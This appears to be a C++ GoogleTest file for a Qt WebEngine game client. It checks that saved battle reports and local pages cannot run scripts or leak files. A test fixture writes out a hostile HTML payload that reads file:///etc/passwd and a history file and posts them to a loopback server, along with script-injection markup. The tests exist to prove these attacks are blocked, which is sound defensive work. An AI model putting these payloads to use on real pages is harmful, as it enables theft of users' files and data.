// The data folder's pages in the real window, with a hostile page server on the loopback
// address: a kept report runs no script and sends nothing, yet shows with its styles;
// Brannoc's own archive page runs its own script and no other; a played page copy runs no
// script; a file the player opens outside the folder reads no other file.
#include <gtest/gtest.h>

#include <QAction>
#include <QDir>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QtTest/QTest>
#include <cstring>
#include <filesystem>
#include <fstream>

#include "app/script_call.h"
#include "battle/battle_archive_page.h"
#include "demo_window_test.h"
#include "one_page_server.h"

namespace brannoc::app::testing {
namespace {

namespace fs = std::filesystem;

// Everything a hostile report could try, each step marking the page's title when it runs.
QByteArray HostileReport(quint16 port, const QByteArray& title) {
    const QByteArray server = "http://127.0.0.1:" + QByteArray::number(port);
    return "<html><head><title>" + title + "</title><link rel=stylesheet href=\"" + server +
           "/style.css\"><script>document.title = 'script ran';"
           "fetch('file:///etc/passwd').then(r => r.text()).then(t => fetch('" +
           server +
           "/passwd', {method: 'POST', mode: 'no-cors', body: t}));"
           "const x = new XMLHttpRequest(); x.open('GET', '../History.txt');"
           "x.onload = () => navigator.sendBeacon('" +
           server +
           "/records', x.responseText); x.send();"
           "fetch('" +
           server +
           "/post', {method: 'POST', mode: 'no-cors', body: 'hello'});"
           "</script></head><body onload=\"document.title = 'handler ran'; fetch('" +
           server + "/onload', {mode: 'no-cors'})\">" + "<form id=f method=post action=\"" +
           server + "/form\"><input name=a value=b></form><a id=pinged href=\"#there\" ping=\"" +
           server + "/ping\">ping</a><object data=\"" + server +
           "/object\"></object><iframe src=\"" + server +
           "/frame\"></iframe><table><tr><td>Pikemen</td></tr></table>Assault Result<BR><BR>"
           "Dornwick (#347) lost 800 Net Power (<acronym title='of 263,500 army power'> 1.10% "
           "</acronym>).<BR>Evil (#666) lost 500 Net Power.<BR><BR><BR></body></html>";
}

// The pages' own console: hostile pages make it say what was refused (and the engine's error
// page for a refused page says something of its own), so it is kept apart from the warnings
// that fail a test.
class PageConsole {
  public:
    PageConsole() { previous_ = qInstallMessageHandler(&Filter); }
    ~PageConsole() { qInstallMessageHandler(previous_); }
    PageConsole(const PageConsole&) = delete;
    PageConsole& operator=(const PageConsole&) = delete;

  private:
    static void Filter(QtMsgType type, const QMessageLogContext& context, const QString& text) {
        if (context.category == nullptr || std::strcmp(context.category, "js") != 0) {
            previous_(type, context, text);
        }
    }
    static inline QtMessageHandler previous_ = nullptr;
};

class ServedPagesTest : public DemoWindowTest {
  protected:
    void SetUp() override {
        DemoWindowTest::SetUp();
        server_.AddPage("/style.css", "body { color: rgb(1, 2, 3) }", "text/css");
    }

    std::string GuildMage() const { return dataFolder_ + "MageRecords/guild/Dornwick(#347)/"; }
    QUrl FileUrl(const std::string& path) const {
        return QUrl::fromLocalFile(QString::fromStdString(path));
    }
    bool Completed(int mark, const QUrl& url) {
        return WaitUntil([&] {
            for (std::size_t i = static_cast<std::size_t>(mark); i < events_.size(); ++i) {
                if (!events_[i].written && events_[i].url == url) {
                    return true;
                }
            }
            return false;
        });
    }
    QAction& Item(const char* name) {
        return *window_->findChild<QAction*>(QString::fromLatin1(name));
    }
    std::string Title() {
        return Script(QStringLiteral("document.title")).toString().toStdString();
    }
    bool Saw(const QByteArray& request) { return server_.requests().contains(request); }

    PageConsole console_;
    OnePageServer server_{"<html><body>Nothing here</body></html>"};
};

TEST_F(ServedPagesTest, AKeptReportRunsNoScriptSendsNothingAndShowsWithItsStyles) {
    ASSERT_TRUE(Open(QStringLiteral("mainmenu.cgi")));
    const QByteArray report = HostileReport(server_.port(), "Evil report");

    // Kept in the mage's archive and opened from the Battle Archive page's link.
    const std::string name = "Offense/2005-01-02_03-04-05 - Evil.htm";
    std::ofstream(GuildMage() + name, std::ios::binary) << report.toStdString();
    int mark = Mark();
    Item("mnuBattleArchive").trigger();
    ASSERT_TRUE(Completed(mark, FileUrl(GuildMage() + kBattleArchivePageName)));
    mark = Mark();
    Script(QStringLiteral("document.querySelector('#battles a[href*=Evil]').click()"));
    ASSERT_TRUE(Completed(mark, FileUrl(GuildMage() + name)))
        << Page().url().toString().toStdString();
    EXPECT_EQ(Page().url().scheme(), "brannoc");

    // Shown with the game's style sheet.
    EXPECT_TRUE(WaitUntil([&] {
        return Script(QStringLiteral("getComputedStyle(document.body).color")).toString() ==
               QStringLiteral("rgb(1, 2, 3)");
    }));
    EXPECT_TRUE(Script(QStringLiteral("document.body.innerText"))
                    .toString()
                    .contains(QStringLiteral("Evil (#666) lost 500 Net Power.")));
    // Neither the script nor the handlers ran.
    EXPECT_EQ(Title(), "Evil report");
    // The player sends the form and follows the link with a ping: neither reaches the server.
    Script(
        QStringLiteral("document.getElementById('pinged').click();"
                       " document.getElementById('f').submit()"));

    // The same page from the network runs its script, which reaches the server: the kept page
    // would have too. By then the server has had all the kept page sent.
    server_.AddPage("/hostile.html", report);
    Browser().Navigate("http://127.0.0.1:" + std::to_string(server_.port()) + "/hostile.html");
    ASSERT_TRUE(WaitUntil([&] { return Saw("POST /post") && Saw("POST /records"); }))
        << server_.requests().join(' ').toStdString();
    const QList<QByteArray> requests = server_.requests();
    EXPECT_EQ(requests.mid(0, requests.indexOf("GET /hostile.html")),
              QList<QByteArray>{"GET /style.css"})
        << requests.join(' ').toStdString();
    EXPECT_TRUE(answerer_.boxes.empty()) << answerer_.boxes[0].text.toStdString();
}

TEST_F(ServedPagesTest, BrannocsOwnPageRunsItsOwnScriptAndNoOther) {
    ASSERT_TRUE(Open(QStringLiteral("mainmenu.cgi")));
    // The archive page with a name the page failed to escape: markup that would run a script.
    std::string page = BattleArchivePage("Dornwick", {});
    const std::string injected =
        "<script>document.title = 'injected'</script>"
        "<img src=x onerror=\"document.title = 'injected'\">";
    page.insert(page.find("<table"), injected);
    std::ofstream(GuildMage() + kBattleArchivePageName, std::ios::binary) << page;

    const int mark = Mark();
    Browser().Navigate(GuildMage() + kBattleArchivePageName);
    ASSERT_TRUE(Completed(mark, FileUrl(GuildMage() + kBattleArchivePageName)));
    // The page's own script sorts by the heading clicked.
    Script(QStringLiteral("document.querySelector('#battles th:nth-child(3)').click()"));
    EXPECT_EQ(Script(QStringLiteral("document.querySelector('#battles th:nth-child(3)')"
                                    ".getAttribute('aria-sort')"))
                  .toString(),
              "ascending");
    EXPECT_EQ(Title(), "Battle archive of Dornwick");
}

TEST_F(ServedPagesTest, APlayedPageCopyRunsNoScript) {
    const std::string copies = GuildMage() + "EveryPage/";
    fs::create_directories(copies);
    std::ofstream(copies + "mainmenu.cgi.htm", std::ios::binary)
        << "<html><head><title>Copy</title><script>document.title = 'script ran'</script>"
           "</head><body onload=\"document.title = 'handler ran'\"><p>Saved main menu</p>"
           "<img src=missing.gif onerror=\"document.title = 'handler ran'\"></body></html>";
    answerer_.answers = {QStringLiteral("guild")};
    const int mark = Mark();
    window_->RunCommand(QStringLiteral("mnuEveryPage"));
    ASSERT_TRUE(Completed(mark, FileUrl(copies + "mainmenu.cgi.htm")));
    EXPECT_TRUE(
        Script(QStringLiteral("document.body.innerText")).toString().contains("Saved main menu"));
    EXPECT_EQ(Title(), "Copy");
}

TEST_F(ServedPagesTest, TheFolderServesOnlyItsOwnRegularFiles) {
    QTemporaryDir outside;
    ASSERT_TRUE(outside.isValid());
    const std::string secret = outside.filePath(QStringLiteral("secret.htm")).toStdString();
    std::ofstream(secret, std::ios::binary) << "<p>secret</p>";
    std::ofstream(dataFolder_ + "MageRecords/plain.htm", std::ios::binary) << "<p>plain</p>";
    fs::create_symlink(secret, dataFolder_ + "MageRecords/link.htm");
    fs::create_directories(dataFolder_ + "MageRecords/folder.htm");
    const struct {
        std::string path;
        bool shown;
    } cases[] = {
        {dataFolder_ + "MageRecords/plain.htm", true},
        {dataFolder_ + "MageRecords/link.htm", false},  // a link out of the folder
        {dataFolder_ + "MageRecords/folder.htm", false},
        {dataFolder_ + "MageRecords/missing.htm", false},
    };
    for (const auto& [path, shown] : cases) {
        SCOPED_TRACE(path);
        QSignalSpy finished(&Page(), &QWebEnginePage::loadFinished);
        Browser().Navigate(path);
        ASSERT_TRUE(WaitUntil([&] { return !finished.isEmpty(); }));
        EXPECT_EQ(finished.back().at(0).toBool(), shown);
        EXPECT_EQ(Page().url().scheme(), "brannoc");
        EXPECT_FALSE(Script(QStringLiteral("document.documentElement.innerText"))
                         .toString()
                         .contains("secret"));
    }
}

TEST_F(ServedPagesTest, AFileOpenedOutsideTheFolderReadsNoOtherFile) {
    QTemporaryDir outside;
    ASSERT_TRUE(outside.isValid());
    const QString page = outside.filePath(QStringLiteral("page.html"));
    std::ofstream(page.toStdString(), std::ios::binary)
        << "<title>waiting</title><script>fetch('file:///etc/passwd')"
           ".then(() => { document.title = 'read'; }, () => { document.title = 'refused'; });"
           "</script><p>A page of the player's own</p>";
    answerer_.answers = {page};
    const int mark = Mark();
    window_->RunCommand(QStringLiteral("mnuCustom"));
    ASSERT_TRUE(Completed(mark, QUrl::fromLocalFile(page)));
    EXPECT_EQ(Page().url(), QUrl::fromLocalFile(page));
    ASSERT_TRUE(WaitUntil([&] { return Title() != "waiting"; }));
    EXPECT_EQ(Title(), "refused");
}

}  // namespace
}  // namespace brannoc::app::testing
